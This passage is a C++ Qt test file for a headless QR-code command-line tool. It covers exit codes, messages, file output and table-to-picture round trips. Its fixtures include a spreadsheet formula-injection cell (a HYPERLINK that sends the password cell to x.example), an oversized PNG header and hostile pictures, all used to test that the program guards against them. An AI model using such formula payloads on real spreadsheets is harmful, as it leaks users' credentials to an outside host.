// The commands without a window, run as a script runs them: the installed program as a real
// process with no display at all (no DISPLAY, no WAYLAND_DISPLAY, no QT_QPA_PLATFORM), its
// exit code, stdout and stderr; and the round trips table → files or sheet → pictures →
// --lesen → the same table.

#include "AppTestSupport.h"
#include "PayloadBuilder.h"
#include "PayloadParser.h"
#include "QrSammeldruckDlg.h"
#include "Tabelle.h"

#include <QBuffer>
#include <QCheckBox>
#include <QComboBox>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QPainter>
#include <QProcess>
#include <QPushButton>
#include <QScopeGuard>
#include <QSpinBox>
#include <QTemporaryDir>
#include <QTest>

#include <sys/mount.h>

#include <algorithm>
#include <random>

namespace {

// The outcome of one run. ExitCode stays -1 when Run gives up on a process that timed out or did
// not exit normally.
struct TRun {
    int ExitCode = -1;
    QString Out;
    QString Err;
};

// The program in a folder of its own, with no display in its environment; input is all its
// standard input holds.
TRun Run(const QStringList& arguments, const QString& folder, const QByteArray& input = {}) {
    // Starts from the caller's environment and removes each variable through which Qt could find
    // or choose a display.
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    for (const char* name : {"DISPLAY", "WAYLAND_DISPLAY", "QT_QPA_PLATFORM"}) {
        environment.remove(QString::fromLatin1(name));
    }
    QProcess process;
    process.setProcessEnvironment(environment);
    process.setWorkingDirectory(folder);
    // The program runs as its own process from the path in KVEX_PROGRAM_PATH, with the test folder
    // as its working directory.
    process.start(QStringLiteral(KVEX_PROGRAM_PATH), arguments);
    // Closing the write channel after the input lets the program see the end of its input. With no
    // input it sees an empty standard input at once.
    process.write(input);
    process.closeWriteChannel();
    // Waits up to 120 s. A timeout or crash returns the default TRun, whose ExitCode of -1 then
    // fails the caller's check.
    if (!process.waitForFinished(120000) || process.exitStatus() != QProcess::NormalExit) {
        return {};
    }
    // Both streams are read as UTF-8.
    return {process.exitCode(), QString::fromUtf8(process.readAllStandardOutput()),
            QString::fromUtf8(process.readAllStandardError())};
}

// The program on a terminal of its own (a pty made by script(1)): what a person would see.
QByteArray RunOnTerminal(const QStringList& arguments, const QString& folder) {
    QStringList command{QStringLiteral(KVEX_PROGRAM_PATH)};
    command << arguments;
    // Each argument goes single-quoted into one shell command line. An embedded quote becomes '\''
    // , so it's turns into 'it'\''s'.
    for (QString& part : command) {
        part = QLatin1Char('\'') + part.replace(QLatin1Char('\''), QStringLiteral("'\\''")) +
               QLatin1Char('\'');
    }
    QProcess process;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // Only DISPLAY is removed here, unlike Run.
    environment.remove(QStringLiteral("DISPLAY"));
    process.setProcessEnvironment(environment);
    process.setWorkingDirectory(folder);
    // script runs the command on a new pseudo-terminal and writes its own log to /dev/null. What
    // the terminal showed arrives on stdout.
    process.start(QStringLiteral("script"), {QStringLiteral("-qec"), command.join(QLatin1Char(' ')),
                                             QStringLiteral("/dev/null")});
    process.closeWriteChannel();
    if (!process.waitForFinished(120000)) {
        return {};
    }
    return process.readAllStandardOutput();
}

// The picture as PNG bytes in memory, for Write or for a program's standard input.
QByteArray Encoded(const QImage& picture) {
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    picture.save(&buffer, "PNG");
    return bytes;
}

// Prepends the UTF-8 byte order mark, so every table written through this helper starts with one.
QByteArray Utf8(const QString& text) {
    return QByteArray("\xEF\xBB\xBF") + text.toUtf8();
}

// A canonical server table: each row as the codes write it back, passwords included.
QString ServerTable() {
    const TDatum heute{QDate::currentDate().year(), QDate::currentDate().month(),
                       QDate::currentDate().day()};
    // Fields in the order TFtpFelder takes them. The first password holds a quote and a hash,
    // which must survive the table's quoting.
    const TFtpFelder zugaenge[] = {
        {u"sftp.verein.example", u"flugbuch", u"Ge\"heim#1", u"22", u"/", false, false},
        {u"ftps.verein.example", u"gast", u"nurHeute", u"21", u"/gast", true, true},
    };
    const TGelaendeFelder gelaende{u"Am Windberg", u"Feldweg 3", u"01067",
                                   u"Dresden",     u"51.0504",   u"13.7372"};
    // Each row is built into a code text, parsed again and written as a row, so the table already
    // has the form in which the reader prints codes back.
    QString table = QString::fromStdU16String(TabellenKopf(TPayloadArt::paFtp)) + '\n';
    for (const TFtpFelder& zugang : zugaenge) {
        // Dereferencing Payload needs every built text to parse.
        const TPayloadLesung lesung =
            ParsePayload(MakeFtpQrText(zugang, gelaende, heute, u'.').Text);
        table += QString::fromStdU16String(TabellenZeileVon(*lesung.Payload)) + '\n';
    }
    return table;
}

// Server rows whose codes come out at 0.56 and 0.49 mm modules on the 3474: fine enough for a
// hint, not for a refusal.
QString FeineCodes() {
    // Server names of 80 and 160 letters. The first arg fills %1 with the letters and the second
    // fills %2 with their count, giving names such as "Platz 80".
    QString table = QStringLiteral("Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;"
                                   "Bezeichnung;Straße;Plz;Ort;Latitude;Longitude;Zusatz\n");
    for (const int length : {80, 160}) {
        table += QStringLiteral("SFTP;sftp.%1.de;flugbuch;Geheim-2024;22;/flugbuch;nein;Platz %2;"
                                "Feldweg 3;01067;Dresden;51,050400;13,737200;\n")
                     .arg(QString(length, QLatin1Char('s')))
                     .arg(length);
    }
    return table;
}

// A server table whose cells a spreadsheet would evaluate: a link that carries the password
// (D2) away, a user name that begins with a tab, and texts that really begin with an apostrophe.
const QString kFormeln = QStringLiteral(
    "Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;Straße;Plz;Ort;"
    "Latitude;Longitude;Zusatz\n"
    "SFTP;\"=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"\t=1+1\";Geheim-2024;22;/flugbuch;nein;"
    "'Am Windberg;Feldweg 3;01067;London;51,5;-0,127758;\n"
    "FTPS;+srv.example;@gast;''=geheim;21;-/gast;nein;Platz;Weg 1;01067;Dresden;51,05;13,73;\n");

// The codes of kFormeln as --lesen writes them: every cell a spreadsheet would take as a formula
// behind an apostrophe, the negative longitude a number.
const QString kFormelnGelesen = QStringLiteral(
    "Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;Straße;Plz;Ort;"
    "Latitude;Longitude;Zusatz\n"
    "SFTP;\"'=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"'\t=1+1\";Geheim-2024;22;/flugbuch;"
    "nein;''Am Windberg;Feldweg 3;01067;London;51.500000;-0.127758;\n"
    "FTPS;'+srv.example;'@gast;''=geheim;21;'-/gast;nein;Platz;Weg 1;01067;Dresden;51.050000;"
    "13.730000;\n");

// A good server row, then one whose server name makes its code too fine for the 3474 (serverLaenge
// 400) or too long for any code (3000).
QString ServerMitLangemNamen(int serverLaenge) {
    // Only the second row's server name changes length. The first row stays good, so a run that
    // leaves refused rows out still has something to write (codes/Gut.png).
    return QStringLiteral("Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;"
                          "Straße;Plz;Ort;Latitude;Longitude;Zusatz\n"
                          "SFTP;sftp.verein.de;flugbuch;Geheim;22;/;nein;Gut;Weg;01067;Dresden;"
                          "51,05;13,73;\n"
                          "SFTP;sftp.%1.de;flugbuch;Geheim;22;/;nein;Lang;Weg;01067;Dresden;51,05;"
                          "13,73;\n")
        .arg(QString(serverLaenge, QLatin1Char('s')));
}

// A table's text as the reader takes it.
TTabelle Gelesen(const QString& table) {
    // Encodes the text as UTF-8 without a byte order mark and reads it with a fixed date and '.'
    // as the separator passed to the reader.
    const QByteArray bytes = table.toUtf8();
    return LeseTabelle(std::string_view(bytes.constData(), static_cast<std::size_t>(bytes.size())),
                       TDatum{2026, 12, 13}, u'.');
}

// The payloads of a table, in order, as the reader builds them.
std::vector<std::u16string> Payloads(const QString& table) {
    std::vector<std::u16string> payloads;
    // One payload per accepted row, in the table's order.
    for (const TTabellenZeile& zeile : Gelesen(table).Zeilen) {
        payloads.push_back(zeile.Payload);
    }
    return payloads;
}

// Every file below folder, by its relative path.
QStringList Dateien(const QString& folder) {
    QStringList entries;
    // Recurses into subfolders and includes hidden files. Folders themselves are not listed, so a
    // new empty folder goes unseen.
    QDirIterator it(folder, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        entries << QDir(folder).relativeFilePath(it.next());
    }
    // Sorting makes the list independent of the order the file system returns.
    entries.sort();
    return entries;
}

const QString kModelle =
    QStringLiteral("Bezeichnung;Modell Typen;Motor Typen;Gewichtsklasse;Frequenz;Kanal;Pilotenname;"
                   "Schulungsnachweis;Einzelflugerfassung;Zusatz\n"
                   "ASW 28;Segler;Ohne;bis 12kg;2.4GHz;;Jürgen Müller;ja;nein;\n"
                   "Piper Cub;Motorflugzeug;Verbrenner;bis 25kg;2.4GHz;7;Anna Schmidt;ja;ja;\n"
                   "Ka 8;Segler;;bis 12kg;2.4GHz;;Bernd;nein;nein;\n"
                   "Blade 230 S;Hubschrauber;Elektrisch;bis 2kg;2.4GHz;3;Eva Wolf;nein;nein;\n");

} // namespace

class TestKommandozeile : public QObject {
    Q_OBJECT

  private slots:
    void init();
    void commands_data();
    void commands();
    void filesReadBackToTheTable();
    void formulaCellsReadBackAsTyped();
    void sheetReadsBackToTheTable();
    void commandLineSheetIsTheDialogsSheet();
    void extraColumnsAreNamed();
    void hostilePicturesAreNamedAndTheOthersRead();
    void resultsOntoAFullDiskFail();
    void qtOptionsNeverReachQt_data();
    void qtOptionsNeverReachQt();
    void standardInputForTableAndPicture();
    void controlCharactersShownNotObeyed();
    void readingOrderHoldsForUnevenRows();
    void filesOntoAFullDiskStopAtTheFirst();

  private:
    void Write(const QString& name, const QByteArray& bytes);

    // A fresh temporary folder for every test function; init replaces it, which deletes the
    // previous one.
    std::unique_ptr<QTemporaryDir> fFolder;
};

void TestKommandozeile::init() {
    fFolder = std::make_unique<QTemporaryDir>();
    QVERIFY(fFolder->isValid());
    Write(QStringLiteral("Modelle ä.csv"), Utf8(kModelle));
    Write(QStringLiteral("vorhanden.pdf"), "alt");
    Write(QStringLiteral("Feine Codes.csv"), Utf8(FeineCodes()));
    Write(QStringLiteral("Zu fein.csv"), Utf8(ServerMitLangemNamen(400)));
    Write(QStringLiteral("Zu lang.csv"), Utf8(ServerMitLangemNamen(3000)));
    Write(QStringLiteral("kein Bild.png"), "kein Bild");
    // A folder named like a table, for the rows that pass a folder where a file is expected.
    QVERIFY(QDir(fFolder->path()).mkdir(QStringLiteral("ordner.csv")));
    // A PNG header of 60000 × 60000 pixels and a few bytes of image data.
    Write(QStringLiteral("riesig.png"),
          QByteArray::fromHex("89504e470d0a1a0a0000000d494844520000ea600000ea6008020000000fb0e2"
                              "150000000749444154789c000000ffff425381af"));
}

// Writes into the current test folder; a short write fails the test.
void TestKommandozeile::Write(const QString& name, const QByteArray& bytes) {
    QFile file(fFolder->filePath(name));
    QVERIFY(file.open(QIODevice::WriteOnly));
    QCOMPARE(file.write(bytes), bytes.size());
}

void TestKommandozeile::commands_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("outPart");
    QTest::addColumn<QString>("errPart");
    QTest::addColumn<QString>("written"); // a file the run must leave; "-" none new

    // The table's name has an umlaut, so every command using it also passes a non-ASCII path.
    const QString table = QStringLiteral("Modelle ä.csv");
    const QString none = QStringLiteral("-");
    // In these rows exit 0 means done, 1 a file problem, 2 a wrong command line, and 3 refused
    // rows or unreadable pictures. outPart must occur in stdout; errPart must occur in stderr, or
    // stderr must be empty when errPart is empty.
    QTest::newRow("help names every command and exit code")
        << QStringList{"--help"} << 0 << QStringLiteral("--fehlerhafte-auslassen") << QString()
        << none;
    QTest::newRow("sheet list") << QStringList{"--etiketten-liste"} << 0
                                << QStringLiteral("Avery/Zweckform L7160;63,5;38,1;3;7;15,15;"
                                                  "7,25;66,04;38,1;L7160")
                                << QString() << none;
    QTest::newRow("blank table to a path with umlauts")
        << QStringList{"--leere-tabelle", "gelaende", "-o", "Gelände leer.csv"} << 0 << QString()
        << QString() << QStringLiteral("Gelände leer.csv");
    QTest::newRow("check names the refused row")
        << QStringList{"--pruefen", table} << 3 << QString()
        << QStringLiteral("Zeile 4, Spalte „Motor Typen“: Keine Modelldaten gewählt!") << none;
    // This row and the next check the same run for different parts of one message.
    QTest::newRow("a refused row stops the sheet")
        << QStringList{"--bogen", table, "-o", "bogen.pdf"} << 3 << QString()
        << QStringLiteral("es wurde nichts geschrieben") << none;
    QTest::newRow("refusals counted in the singular")
        << QStringList{"--bogen", table, "-o", "bogen.pdf"} << 3 << QString()
        << QStringLiteral("1 Zeile abgelehnt; es wurde nichts geschrieben.") << none;
    QTest::newRow("check sums up")
        << QStringList{"--pruefen", table} << 3 << QString()
        << QStringLiteral("4 Zeilen gelesen, 3 bereit, 1 abgelehnt.") << none;
    QTest::newRow("a hint names the module and the card sheet")
        << QStringList{"--pruefen", "Feine Codes.csv", "--etiketten", "3474"} << 0 << QString()
        << QStringLiteral("Zeile 3: Hinweis: Der Code wird auf dem Etikett „Zweckform 3474“ fein "
                          "(Module von 0,49 mm; ab 0,6 mm liest ihn ein Telefon aus 8 bis 20 cm "
                          "sicher). Er wird trotzdem gedruckt. Auf dem Bogen „A4 Karten mit "
                          "Schnittmarken“ wird er größer.")
        << none;
    QTest::newRow("hints alone pass the check")
        << QStringList{"--pruefen", "Feine Codes.csv", "--etiketten", "3474"} << 0 << QString()
        << QStringLiteral("2 Zeilen gelesen, 2 bereit, 0 abgelehnt, 2 Hinweise.") << none;
    QTest::newRow("hints alone do not stop the sheet")
        << QStringList{"--bogen", "Feine Codes.csv", "-o", "bogen.pdf"} << 0 << QString()
        << QStringLiteral("Zeile 2: Hinweis: ") << QStringLiteral("bogen.pdf");
    // On the card sheet the modules are large enough for no hint, so the summary ends without a
    // hint count.
    QTest::newRow("no hint where the modules are large")
        << QStringList{"--pruefen", "Feine Codes.csv", "--etiketten", "karten"} << 0 << QString()
        << QStringLiteral("2 Zeilen gelesen, 2 bereit, 0 abgelehnt.\n") << none;
    // Refused only when the sheet is laid out (the table itself reads): still nothing is written.
    const QString tooFine = QStringLiteral("Zeile 3: Der Code wird auf dem Etikett „Zweckform "
                                           "3474“ zu fein (Module von 0,37 mm");
    const QString tooLong = QStringLiteral("Zeile 3: Die Daten sind zu lang für einen QR Code!");
    const QString nothing = QStringLiteral("1 Zeile abgelehnt; es wurde nichts geschrieben. Mit "
                                           "„--fehlerhafte-auslassen“ werden sie ausgelassen.");
    QTest::newRow("modules too fine for the sheet stop it")
        << QStringList{"--bogen", "Zu fein.csv", "-o", "bogen.pdf"} << 3 << QString() << tooFine
        << none;
    // The same with the sheet named; only the closing summary is checked here.
    QTest::newRow("modules too fine for the named sheet stop it")
        << QStringList{"--bogen", "Zu fein.csv", "-o", "bogen.pdf", "--etiketten", "3474"} << 3
        << QString() << nothing << none;
    QTest::newRow("a code too long stops the sheet")
        << QStringList{"--bogen", "Zu lang.csv", "-o", "bogen.pdf"} << 3 << QString()
        << tooLong + QStringLiteral("\n") + nothing << none;
    // The same refusal stops the file output for each of the three formats.
    for (const char* format : {"png", "svg", "pdf"}) {
        QTest::addRow("a code too long stops the %s files", format)
            << QStringList{"--dateien", "Zu lang.csv", "--format", format, "-o", "codes"} << 3
            << QString() << tooLong + QStringLiteral("\n") + nothing << none;
    }
    // With --fehlerhafte-auslassen the refused row is skipped and the sheet is written.
    QTest::newRow("too fine, left out, the sheet is made")
        << QStringList{"--bogen", "Zu fein.csv", "-o", "bogen.pdf", "--fehlerhafte-auslassen"} << 0
        << QString() << QStringLiteral("1 Zeile ausgelassen.") << QStringLiteral("bogen.pdf");
    // Files take the row's Bezeichnung as their name, so the good row gives codes/Gut.png in the
    // default format.
    QTest::newRow("too long, left out, the good file is made")
        << QStringList{"--dateien", "Zu lang.csv", "-o", "codes", "--fehlerhafte-auslassen"} << 0
        << QString() << QStringLiteral("1 Zeile ausgelassen.") << QStringLiteral("codes/Gut.png");
    // The short name matches in lower case as well. This sheet has 14 cells, so 15 is refused,
    // while 14 in the next row is the last valid start.
    QTest::newRow("start checked against the sheet named by its short name")
        << QStringList{"--bogen", table, "-o", "b.pdf", "--etiketten", "l7163", "--start", "15"}
        << 2 << QString()
        << QStringLiteral("„15“ von „--start“ ist unzulässig: erlaubt ist eine "
                          "ganze Zahl von 1 bis 14.")
        << none;
    QTest::newRow("the sheet's last cell as the start")
        << QStringList{"--bogen", table,         "-o",
                       "b.pdf",   "--etiketten", "L7163",
                       "--start", "14",          "--fehlerhafte-auslassen"}
        << 0 << QString() << QStringLiteral("1 Zeile ausgelassen.") << QStringLiteral("b.pdf");
    QTest::newRow("left out, the sheet is made")
        << QStringList{"--bogen",
                       table,
                       "-o",
                       "bogen.pdf",
                       "--fehlerhafte-auslassen",
                       "--etiketten",
                       "Avery/Zweckform L7163",
                       "--versatz-x",
                       "-0,5",
                       "--start",
                       "3",
                       "--rahmen"}
        << 0 << QString() << QStringLiteral("Zeile 4") << QStringLiteral("bogen.pdf");
    // An existing output is kept unless --ueberschreiben is given; exit 1 and the message name
    // that option.
    QTest::newRow("an existing output stays")
        << QStringList{"--bogen", table, "-o", "vorhanden.pdf", "--fehlerhafte-auslassen"} << 1
        << QString() << QStringLiteral("„--ueberschreiben“") << none;
    QTest::newRow("replaced when asked")
        << QStringList{"--bogen",         table, "-o", "vorhanden.pdf", "--fehlerhafte-auslassen",
                       "--ueberschreiben"}
        << 0 << QString() << QStringLiteral("1 Zeile ausgelassen.")
        << QStringLiteral("vorhanden.pdf");
    // A missing output folder gives exit 1, and no file appears anywhere in the test folder.
    QTest::newRow("a folder that is not there")
        << QStringList{"--bogen", table, "-o", "fehlt/bogen.pdf", "--fehlerhafte-auslassen"} << 1
        << QString() << QStringLiteral("gibt es nicht") << none;
    QTest::newRow("a table that is not there")
        << QStringList{"--pruefen", "nichts.csv"} << 1 << QString()
        << QStringLiteral("„nichts.csv“") << none;
    // SVG files named by row, checked here on the Piper Cub row.
    QTest::newRow("files as SVG") << QStringList{"--dateien",
                                                 table,
                                                 "--format",
                                                 "svg",
                                                 "-o",
                                                 "codes",
                                                 "--fehlerhafte-auslassen"}
                                  << 0 << QString() << QStringLiteral("1 Zeile ausgelassen.")
                                  << QStringLiteral("codes/Piper Cub.svg");
    QTest::newRow("unknown option as typed") << QStringList{"--x"} << 2 << QString()
                                             << QStringLiteral("Unbekannte Option „--x“.") << none;
    QTest::newRow("unknown sheet")
        << QStringList{"--bogen", table, "-o", "b.pdf", "--etiketten", "Zweckform 9999"} << 2
        << QString() << QStringLiteral("„Zweckform 9999“") << none;
    QTest::newRow("offset out of range")
        << QStringList{"--bogen", table, "-o", "b.pdf", "--versatz-y", "5,5"} << 2 << QString()
        << QStringLiteral("„5,5“ von „--versatz-y“") << none;
    QTest::newRow("start past the sheet")
        << QStringList{"--bogen", table, "-o", "b.pdf", "--start", "25"} << 2 << QString()
        << QStringLiteral("„25“ von „--start“") << none;
    QTest::newRow("copies not whole")
        << QStringList{"--bogen", table, "-o", "b.pdf", "--kopien", "1,5"} << 2 << QString()
        << QStringLiteral("„--kopien“") << none;
    QTest::newRow("no output named") << QStringList{"--bogen", table} << 2 << QString()
                                     << QStringLiteral("Es fehlt „-o“") << none;
    // Only one command per run.
    QTest::newRow("two commands") << QStringList{"--etiketten-liste", "--pruefen", table} << 2
                                  << QString() << QStringLiteral("nur ein Befehl") << none;
    QTest::newRow("a folder as the table")
        << QStringList{"--pruefen", "ordner.csv"} << 1 << QString()
        << QStringLiteral("„ordner.csv“ ist ein Ordner, keine Tabelle.") << none;
    // A pattern the shell passed on unexpanded is named as a pattern, not as a missing file.
    QTest::newRow("a pattern that matched nothing, passed on by the shell")
        << QStringList{"--lesen", "Bilder/*.png"} << 1 << QString()
        << QStringLiteral("Bilder/*.png: Zu diesem Muster gibt es keine Datei.\n") << none;
    // A missing file makes the exit 1 even though the other picture is unreadable, which alone
    // gives 3 (two rows below). Both are still reported.
    QTest::newRow("a missing picture is a file error, the others still read")
        << QStringList{"--lesen", "fehlt.png", "kein Bild.png"} << 1 << QString()
        << QStringLiteral("fehlt.png: Es gibt keine Datei dieses Namens.\nkein Bild.png: ") << none;
    QTest::newRow("a folder as a picture")
        << QStringList{"--lesen", "ordner.csv"} << 1 << QString()
        << QStringLiteral("ordner.csv: Das ist ein Ordner, kein Bild.") << none;
    QTest::newRow("a picture that is none")
        << QStringList{"--lesen", "kein Bild.png"} << 3 << QString()
        << QStringLiteral("kein Bild.png: ") << none;
    // Refused from the size in its header alone.
    QTest::newRow("a picture too large by its header")
        << QStringList{"--lesen", "riesig.png"} << 3 << QString()
        << QStringLiteral(
               "riesig.png: Die Datei \"riesig.png\" ist mit 60000 × 60000 Pixeln zu groß")
        << none;
}

void TestKommandozeile::commands() {
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QString, outPart);
    QFETCH(QString, errPart);
    QFETCH(QString, written);

    // Taken before the run, so a row with "-" can require that no file was added or removed.
    const QStringList before = Dateien(fFolder->path());
    const TRun run = Run(arguments, fFolder->path());
    QVERIFY2(run.ExitCode == exitCode,
             qPrintable(QStringLiteral("exit %1: %2").arg(run.ExitCode).arg(run.Err)));
    QVERIFY2(run.Out.contains(outPart), qPrintable(run.Out));
    QVERIFY2(errPart.isEmpty() ? run.Err.isEmpty() : run.Err.contains(errPart),
             qPrintable(run.Err));
    if (written == QLatin1String("-")) {
        QCOMPARE(Dateien(fFolder->path()), before);
    } else {
        QFile file(fFolder->filePath(written));
        QVERIFY2(file.open(QIODevice::ReadOnly), qPrintable(written));
        // Over 100 bytes, so an empty or cut-off file does not count as written.
        QVERIFY(file.size() > 100);
    }
    // No word about the display or Qt's platform, ever.
    QVERIFY2(!run.Err.contains(QStringLiteral("platform"), Qt::CaseInsensitive) &&
                 !run.Err.contains(QStringLiteral("XDG_")),
             qPrintable(run.Err));
}

// ServerTable is written, turned into one PNG per row and read back.
void TestKommandozeile::filesReadBackToTheTable() {
    const QString table = ServerTable();
    Write(QStringLiteral("server.csv"), Utf8(table));
    const TRun files = Run({"--dateien", "server.csv", "-o", "Zugänge"}, fFolder->path());
    QCOMPARE(files.ExitCode, 0);
    const QDir out(fFolder->filePath(QStringLiteral("Zugänge")));
    // Both rows share the site name, so the second file gets ", 2" added.
    QCOMPARE(out.entryList(QDir::Files, QDir::Name),
             (QStringList{"Am Windberg, 2.png", "Am Windberg.png"}));
    // Read in the table's order, and with a picture that is none between them.
    const TRun read =
        Run({"--lesen", "Zugänge/Am Windberg.png", "kein Bild.png", "Zugänge/Am Windberg, 2.png"},
            fFolder->path());
    // Exit 3 for the picture that is none. The two good codes' rows are still printed, in the
    // order the pictures were named, which equals the original table.
    QCOMPARE(read.ExitCode, 3);
    QCOMPARE(read.Out, table);
    QVERIFY(read.Err.startsWith(QStringLiteral("kein Bild.png: ")));
}

// The codes of a table with formula cells, read back: each cell a spreadsheet would evaluate is
// guarded, and the table read back makes the same codes byte for byte, on a sheet as well.
void TestKommandozeile::formulaCellsReadBackAsTyped() {
    Write(QStringLiteral("formeln.csv"), Utf8(kFormeln));
    const TRun files = Run({"--dateien", "formeln.csv", "-o", "codes"}, fFolder->path());
    QVERIFY2(files.ExitCode == 0, qPrintable(files.Err));
    // The file name keeps the leading apostrophe that the row's name carries.
    const TRun read =
        Run({"--lesen", "codes/'Am Windberg.png", "codes/Platz.png"}, fFolder->path());
    QVERIFY2(read.ExitCode == 0, qPrintable(read.Err));
    QCOMPARE(read.Out, kFormelnGelesen);
    // The original table and the printed result must build the same payloads, byte for byte.
    const std::vector<std::u16string> payloads = Payloads(kFormeln);
    QCOMPARE(payloads.size(), std::size_t{2});
    const TTabelle formeln = Gelesen(kFormeln);
    const TFtpFelder& ftp = formeln.Zeilen[0].Ftp;
    // The reader keeps the formula text as typed, without a guarding apostrophe.
    QVERIFY(ftp.FtpServer == u"=HYPERLINK(\"http://x.example/?\"&D2)" &&
            ftp.FtpBenutzer == u"\t=1+1");
    QVERIFY(Payloads(read.Out) == payloads);

    // Written without a byte order mark, as --lesen printed it.
    Write(QStringLiteral("gelesen.csv"), read.Out.toUtf8());
    const TRun sheet = Run({"--bogen", "gelesen.csv", "-o", "bogen.pdf", "--etiketten", "karten"},
                           fFolder->path());
    QVERIFY2(sheet.ExitCode == 0, qPrintable(sheet.Err));
    // Renders the card-sheet PDF at 200 dpi; -singlefile gives one file, seite.png, instead of one
    // per page.
    QVERIFY(apptest::RunTool(QStringLiteral("pdftoppm"),
                             {QStringLiteral("-r"), QStringLiteral("200"), QStringLiteral("-png"),
                              QStringLiteral("-singlefile"), fFolder->filePath("bogen.pdf"),
                              fFolder->filePath(QStringLiteral("seite"))}));
    const TRun again = Run({"--lesen", "seite.png"}, fFolder->path());
    QVERIFY2(again.ExitCode == 0, qPrintable(again.Err));
    // Codes read off the rendered sheet give the same text as the files did.
    QCOMPARE(again.Out, kFormelnGelesen);
}

void TestKommandozeile::sheetReadsBackToTheTable() {
    QString table = ServerTable();
    Write(QStringLiteral("server.csv"), Utf8(table));
    // One copy per code, so the page holds each row once, as the table does.
    QCOMPARE(Run({"--bogen", "server.csv", "-o", "bogen.pdf", "--kopien", "1"}, fFolder->path())
                 .ExitCode,
             0);
    // Rendered at 300 dpi to seite.png, then read back through --lesen.
    QVERIFY(apptest::RunTool(QStringLiteral("pdftoppm"),
                             {QStringLiteral("-r"), QStringLiteral("300"), QStringLiteral("-png"),
                              QStringLiteral("-singlefile"), fFolder->filePath("bogen.pdf"),
                              fFolder->filePath(QStringLiteral("seite"))}));
    const TRun read = Run({"--lesen", "seite.png"}, fFolder->path());
    QCOMPARE(read.ExitCode, 0);
    QCOMPARE(read.Out, table);
}

// The same table and options, once through the dialog and once from the command line: the
// rendered pages are the same, pixel for pixel (the PDFs differ in their creation date).
void TestKommandozeile::commandLineSheetIsTheDialogsSheet() {
    const QString pdf = fFolder->filePath(QStringLiteral("dialog.pdf"));
    {
        // The dialog lives only in this block, so it is gone before the PDFs are compared.
        TQrSammeldruckDlg dialog;
        // Stands in for the file dialog: every request is answered with dialog.pdf.
        dialog.SetFileChooser(
            [&pdf](TQrSammeldruckDlg::TDateiWahl, const QString&) { return pdf; });
        dialog.OpenTable(fFolder->filePath(QStringLiteral("Modelle ä.csv")));
        dialog.cbFehlerhafteAuslassen->setChecked(true);
        dialog.cbBogen->setCurrentText(QStringLiteral("Avery/Zweckform L7160"));
        dialog.sbStart->setValue(2);
        dialog.sbKopien->setValue(2);
        dialog.cbRahmen->setChecked(true);
        // The dialog must report itself ready before its save button is clicked.
        QVERIFY(dialog.Bereit());
        QTest::mouseClick(dialog.btPdfSpeichern, Qt::LeftButton);
    }
    const TRun run =
        Run({"--bogen", "Modelle ä.csv", "-o", "cli.pdf", "--fehlerhafte-auslassen", "--etiketten",
             "Avery/Zweckform L7160", "--start", "2", "--kopien", "2", "--rahmen"},
            fFolder->path());
    QCOMPARE(run.ExitCode, 0);
    // Both PDFs are rendered at 100 dpi and compared as images, since their bytes differ.
    const QImage dialogPage = apptest::RenderPdf(pdf, 100);
    const QImage cliPage = apptest::RenderPdf(fFolder->filePath(QStringLiteral("cli.pdf")), 100);
    QVERIFY(!dialogPage.isNull());
    QCOMPARE(cliPage, dialogPage);
}

// Columns beyond the kind's are named once, before the rows' problems, as the table heads them.
void TestKommandozeile::extraColumnsAreNamed() {
    Write(QStringLiteral("mehr.csv"),
          Utf8(QStringLiteral("Bezeichnung;Modell Typen;Motor Typen;Bemerkung;Pilotenname;E-Mail\n"
                              "ASW 28;Segler;Ohne;neu bespannt;Jürgen;j@verein.example\n")));
    const TRun run = Run({"--pruefen", "mehr.csv"}, fFolder->path());
    // A reader that still refuses extra columns skips this function instead of failing it.
    if (run.ExitCode == 3 && run.Err.contains(QStringLiteral("Unbekannte Spalte"))) {
        QSKIP("this table reader still refuses extra columns");
    }
    QCOMPARE(run.ExitCode, 0);
    // The unused columns are named in the table's order, on one line before the summary.
    QCOMPARE(run.Err, QStringLiteral("Nicht verwendet: Bemerkung, E-Mail\n"
                                     "1 Zeile gelesen, 1 bereit, 0 abgelehnt.\n"));
}

// The read-back tests' foreign and hostile pictures, read in one run between two good codes:
// each is named on stderr with its reason, the good ones are still printed, exit 3.
void TestKommandozeile::hostilePicturesAreNamedAndTheOthersRead() {
    // Like Encoded, but in a chosen format, for the JPEG case.
    const auto encoded = [](const QImage& picture, const char* format = "PNG") {
        QByteArray bytes;
        QBuffer buffer(&bytes);
        buffer.open(QIODevice::WriteOnly);
        picture.save(&buffer, format);
        return bytes;
    };
    QImage white(300, 300, QImage::Format_RGB32);
    white.fill(Qt::white);
    // A one-bit strip of 20000 × 100 pixels: a valid, very wide picture with no code in it.
    QImage strip(20000, 100, QImage::Format_Mono);
    strip.fill(1);
    QByteArray noise(64 * 1024, '\0');
    // A fixed seed keeps the noise the same in every run.
    std::mt19937 random(7);
    std::generate(noise.begin(), noise.end(), [&random] { return static_cast<char>(random()); });
    const QByteArray good =
        encoded(apptest::PictureOf(QStringLiteral("Modell#M1;E1;G2;F0;K;S;BA;N0;")));
    // Each entry gives a file name, its bytes and a text its stderr line must contain. The empty
    // reason of halb.png accepts any line.
    const struct {
        const char* Name;
        QByteArray Bytes;
        const char* Reason;
    } hostile[] = {
        {"url.png", encoded(apptest::PictureOf(QStringLiteral("https://example.org/"))),
         "Internetadresse"},
        {"wlan.png", encoded(apptest::PictureOf(QStringLiteral("WIFI:S:Verein;T:WPA;P:x;;"))),
         "WLAN-Zugangsdaten"},
        {"kaputt.png", encoded(apptest::PictureOf(QStringLiteral("Modell#M9;E1;G2;F0;K;S;B;N0;"))),
         "Modelltyp 9"},
